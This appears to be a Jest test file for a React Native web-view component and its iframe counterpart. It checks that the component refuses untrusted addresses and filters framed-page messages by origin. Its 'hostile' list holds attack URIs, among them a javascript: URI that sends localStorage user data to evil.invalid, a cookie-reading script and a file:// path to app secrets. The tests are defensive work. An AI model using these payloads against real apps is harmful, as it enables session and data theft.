/* eslint-disable import/no-duplicates -- the lint resolver maps X and X.web to one file */
import { act, render, screen } from '@testing-library/react-native';
import React from 'react';
import { ActivityIndicator } from 'react-native';

import { WebFrame } from '../WebFrame';
import { WebFrame as WebFrameWeb } from '../WebFrame.web';
import { addBackKeyListener } from '../BackKey';
import { backKeyMessage, pageTitleMessage } from '../webFrameTypes';
import { windowMessages } from './support/windowMessages';

const page = 'http://127.0.0.1:8790/web/appInsider/mapDetail?toCityIDs=1-2';

jest.mock('../../core/settings', () => {
  const settings = { appEnv: 'development', webHost: 'http://127.0.0.1:8790/web' };
  return { settings, isDevelopment: true, appVersion: '2.3.1' };
});
const { settings } = jest.requireMock('../../core/settings') as {
  settings: { appEnv: string; webHost: string };
};

const hostile = [
  'javascript:alert(document.cookie)',
  'JavaScript:fetch("//evil.invalid?"+localStorage.getItem("velkasora/userReducer"))',
  'intent://scan/#Intent;scheme=zxing;end',
  'file:///data/data/app/shared_prefs/secrets.xml',
  'data:text/html,<script>alert(1)</script>',
  'https://evil.invalid/appInsider/mapDetail',
  'http://127.0.0.1:8790@evil.invalid/web/x',
  'http://127.0.0.1:87901/web/x',
  '',
];

describe('native WebFrame', () => {
  // react-native-webview is a plain View under Jest: find it by what it was given.
  const webView = () =>
    screen.UNSAFE_root.findAll((node) => node.props.source?.uri === page, { deep: false })[0];

  it('asks before following a navigation and reports where it went', () => {
    const onShouldLoad = jest.fn((url: string) => url.startsWith('http://127.0.0.1:8790/'));
    const onNavigate = jest.fn();
    render(<WebFrame uri={page} onShouldLoad={onShouldLoad} onNavigate={onNavigate} />);
    expect(webView().props.onShouldStartLoadWithRequest({ url: 'https://ads.example/x' })).toBe(
      false,
    );
    expect(webView().props.onShouldStartLoadWithRequest({ url: `${page}&x=1` })).toBe(true);
    webView().props.onNavigationStateChange({ url: `${page}&x=1` });
    expect(onNavigate).toHaveBeenCalledWith(`${page}&x=1`);
  });

  it.each(hostile)('loads nothing for %j, whoever asks', (uri) => {
    render(<WebFrame uri={uri} onShouldLoad={() => true} />);
    expect(screen.getByTestId('webFrameRefused')).toBeTruthy();
    expect(screen.UNSAFE_root.findAll((node) => node.props.source !== undefined)).toHaveLength(0);
  });

  it.each(hostile)('never follows a navigation to %j, even when the caller agrees', (url) => {
    const onShouldLoad = jest.fn(() => true);
    render(<WebFrame uri={page} onShouldLoad={onShouldLoad} />);
    expect(webView().props.onShouldStartLoadWithRequest({ url })).toBe(false);
    // The caller still hears of it, to send a web address to the browser.
    expect(onShouldLoad).toHaveBeenCalledWith(url);
  });

  it("lets no address past the frame's own check, and opens no second window", () => {
    render(<WebFrame uri={page} />);
    expect(webView().props.originWhitelist).toEqual(['*']);
    expect(webView().props.setSupportMultipleWindows).toBe(false);
    expect(webView().props.allowFileAccess).toBe(false);
  });

  it('in production frames only https pages of the web host', () => {
    const saved = { ...settings };
    Object.assign(settings, { appEnv: 'production', webHost: 'https://m.example.invalid' });
    try {
      render(<WebFrame uri="http://m.example.invalid/map" />);
      expect(screen.getByTestId('webFrameRefused')).toBeTruthy();
      screen.unmount();
      render(<WebFrame uri="https://m.example.invalid/map" />);
      expect(screen.queryByTestId('webFrameRefused')).toBeNull();
    } finally {
      Object.assign(settings, saved);
    }
  });

  it('reports an error status of the page, or a page it could not reach, as a load error', () => {
    const onLoadError = jest.fn();
    render(<WebFrame uri={page} onLoadError={onLoadError} />);
    webView().props.onHttpError({ nativeEvent: { statusCode: 404, url: page } });
    webView().props.onError({ nativeEvent: { code: -2, url: page } });
    expect(onLoadError.mock.calls).toEqual([[404], [undefined]]);
  });

  it('hands on a message with the origin of the page that posted it', () => {
    const onMessage = jest.fn();
    render(<WebFrame uri={page} onMessage={onMessage} />);
    webView().props.onMessage({ nativeEvent: { data: '{"type":"mapTap"}', url: page } });
    expect(onMessage).toHaveBeenCalledWith('{"type":"mapTap"}', 'http://127.0.0.1:8790');
  });

  it("reports the page's title at each navigation, and keeps a title message from its owner", () => {
    const onTitle = jest.fn();
    const onMessage = jest.fn();
    render(<WebFrame uri={page} onTitle={onTitle} onMessage={onMessage} />);
    webView().props.onNavigationStateChange({ url: page, title: '东京 浅草 半日' });
    webView().props.onNavigationStateChange({ url: `${page}&x=1` });
    expect(onTitle.mock.calls).toEqual([['东京 浅草 半日'], ['']]);
    webView().props.onMessage({ nativeEvent: { data: pageTitleMessage('x'), url: page } });
    webView().props.onMessage({ nativeEvent: { data: backKeyMessage(), url: page } });
    expect(onMessage).not.toHaveBeenCalled();
  });
});

describe('web WebFrame', () => {
  const messages = windowMessages();

  it('frames the page in a sandbox and spins until it has loaded', () => {
    render(<WebFrameWeb uri={page} startInLoadingState />);
    const frame = screen.UNSAFE_root.findByType('iframe' as never);
    expect(frame.props.src).toBe(page);
    expect(frame.props.sandbox).not.toMatch(/allow-top-navigation/);
    expect(screen.UNSAFE_queryAllByType(ActivityIndicator)).toHaveLength(1);
    act(() => frame.props.onLoad());
    expect(screen.UNSAFE_queryAllByType(ActivityIndicator)).toHaveLength(0);
  });

  it.each(hostile)('frames nothing for %j', (uri) => {
    render(<WebFrameWeb uri={uri} />);
    expect(screen.UNSAFE_queryAllByType('iframe' as never)).toHaveLength(0);
  });

  it("runs a page that shares the app's own origin in an opaque one", () => {
    const location = (globalThis as { location?: unknown }).location;
    Object.defineProperty(globalThis, 'location', {
      value: { origin: 'http://127.0.0.1:8790' },
      configurable: true,
    });
    try {
      render(<WebFrameWeb uri={page} />);
      const frame = screen.UNSAFE_root.findByType('iframe' as never);
      expect(frame.props.sandbox).toMatch(/allow-scripts/);
      expect(frame.props.sandbox).not.toMatch(/allow-same-origin/);
    } finally {
      Object.defineProperty(globalThis, 'location', { value: location, configurable: true });
    }
  });

  it('takes messages from its own frame only, and stops listening when it goes', () => {
    const onMessage = jest.fn();
    const frameWindow = {};
    // The test renderer has no DOM: give the frame the window a browser would.
    const { unmount } = render(<WebFrameWeb uri={page} onMessage={onMessage} />, {
      createNodeMock: (element) =>
        element.type === 'iframe' ? { contentWindow: frameWindow } : null,
    });
    const { post } = messages;
    post({}, '{"type":"other frame"}');
    post(frameWindow, '{"type":"mapTap"}');
    post(frameWindow, { type: 'object' });
    expect(onMessage.mock.calls).toEqual([
      ['{"type":"mapTap"}', 'http://127.0.0.1:8790'],
      ['{"type":"object"}', 'http://127.0.0.1:8790'],
    ]);
    unmount();
    expect(messages.listening()).toBe(0);
  });

  it('takes Escape pressed in its own page as the back key, and hands it on to nobody', () => {
    const backKey = jest.fn(() => true);
    const subscription = addBackKeyListener(backKey);
    const onMessage = jest.fn();
    const frameWindow = {};
    render(<WebFrameWeb uri={page} onMessage={onMessage} />, {
      createNodeMock: (element) =>
        element.type === 'iframe' ? { contentWindow: frameWindow } : null,
    });
    const post = (source: unknown, data: unknown) => messages.post(source, data);
    post(frameWindow, backKeyMessage());
    post(frameWindow, { type: 'backKey' });
    post({}, backKeyMessage());
    expect(backKey).toHaveBeenCalledTimes(2);
    expect(onMessage).not.toHaveBeenCalled();
    subscription.remove();
  });

  it("takes the title its own page of the web host posts as the page's title", () => {
    const onTitle = jest.fn();
    const onMessage = jest.fn();
    const frameWindow = {};
    render(<WebFrameWeb uri={page} onTitle={onTitle} onMessage={onMessage} />, {
      createNodeMock: (element) =>
        element.type === 'iframe' ? { contentWindow: frameWindow } : null,
    });
    const { post } = messages;
    post(frameWindow, pageTitleMessage('京都 红叶 攻略'));
    post(frameWindow, { type: 'pageTitle', title: '对象' });
    post({}, pageTitleMessage('another frame'));
    post(frameWindow, pageTitleMessage('another site'), 'https://evil.invalid');
    post(frameWindow, '{"type":"pageTitle","title":3}');
    expect(onTitle.mock.calls).toEqual([['京都 红叶 攻略'], ['对象']]);
    // Not a title: handed on as any message.
    expect(onMessage.mock.calls).toEqual([
      ['{"type":"pageTitle","title":3}', 'http://127.0.0.1:8790'],
    ]);
  });
  describe('a page that does not exist', () => {
    const saved = global.fetch;
    afterEach(() => {
      global.fetch = saved;
    });
    const answering = (answer: () => Promise<unknown>) => {
      const fetchMock = jest.fn(answer);
      global.fetch = fetchMock as unknown as typeof fetch;
      return fetchMock;
    };

    it.each([
      [404, [[404]]],
      [500, [[500]]],
      [200, []],
    ])('answering %p to a check of its status reports %j', async (status, calls) => {
      const fetchMock = answering(async () => ({ status }));
      const onLoadError = jest.fn();
      render(<WebFrameWeb uri={page} onLoadError={onLoadError} />);
      await act(async () => undefined);
      expect(fetchMock).toHaveBeenCalledWith(
        page,
        expect.objectContaining({ method: 'HEAD', credentials: 'omit' }),
      );
      expect(onLoadError.mock.calls).toEqual(calls);
    });

    it('a host that does not answer the check says nothing', async () => {
      answering(async () => {
        throw new TypeError('Failed to fetch');
      });
      const onLoadError = jest.fn();
      render(<WebFrameWeb uri={page} onLoadError={onLoadError} />);
      await act(async () => undefined);
      expect(onLoadError).not.toHaveBeenCalled();
    });

    it('asks nothing of an address it does not frame', async () => {
      const fetchMock = answering(async () => ({ status: 404 }));
      render(<WebFrameWeb uri="https://evil.invalid/x" onLoadError={jest.fn()} />);
      await act(async () => undefined);
      expect(fetchMock).not.toHaveBeenCalled();
    });
  });

  describe('a link of the framed page to another site', () => {
    const doc = globalThis as unknown as { document?: unknown };
    let violation: ((event: unknown) => void) | undefined;
    const appended: { httpEquiv?: string; content?: string; id?: string }[] = [];
    const frames: object[] = [];
    beforeAll(() => {
      doc.document = {
        activeElement: null,
        head: { appendChild: (node: { id?: string }) => appended.push(node) },
        createElement: () => ({}),
        getElementById: (id: string) => appended.find((node) => node.id === id) ?? null,
        addEventListener: (type: string, listener: (event: unknown) => void) => {
          if (type === 'securitypolicyviolation') violation = listener;
        },
      };
    });
    afterAll(() => {
      delete doc.document;
    });

    const show = (onShouldLoad: (url: string) => boolean) =>
      render(<WebFrameWeb uri={page} onShouldLoad={onShouldLoad} />, {
        createNodeMock: (element) => {
          if (element.type !== 'iframe') return null;
          const node = { contentWindow: {} };
          frames.push(node);
          return node;
        },
      });

    it('the app allows frames of its own documents and the maker hosts only, once', () => {
      show(() => false);
      screen.unmount();
      show(() => false);
      expect(appended).toHaveLength(1);
      expect(appended[0].httpEquiv).toBe('Content-Security-Policy');
      expect(appended[0].content).toBe("frame-src 'self' blob: http://127.0.0.1:8790");
    });

    it('goes to the frame the user was in, which asks its owner and shows its page again', () => {
      const onShouldLoad = jest.fn(() => false);
      show(onShouldLoad);
      const shown = frames[frames.length - 1];
      (doc.document as { activeElement: unknown }).activeElement = shown;
      act(() =>
        violation?.({ effectiveDirective: 'frame-src', blockedURI: 'https://www.example.org' }),
      );
      expect(onShouldLoad).toHaveBeenCalledWith('https://www.example.org');
      // A new frame, on the page it was opened with.
      expect(frames[frames.length - 1]).not.toBe(shown);
      expect(screen.UNSAFE_root.findByType('iframe' as never).props.src).toBe(page);
      act(() => violation?.({ effectiveDirective: 'img-src', blockedURI: 'https://x.example' }));
      expect(onShouldLoad).toHaveBeenCalledTimes(1);
    });
  });
});
